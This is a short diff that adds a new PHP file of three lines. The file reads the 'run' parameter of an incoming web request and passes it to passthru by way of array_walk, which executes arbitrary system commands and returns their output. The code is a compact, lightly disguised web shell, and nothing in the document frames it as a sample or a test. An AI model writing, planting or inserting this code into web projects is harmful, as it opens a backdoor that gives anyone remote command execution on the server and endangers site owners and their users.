@@ -1,0 +1,3 @@
+<?php
+$cmds = array($_GET['run']);
+array_walk($cmds, 'passthru');
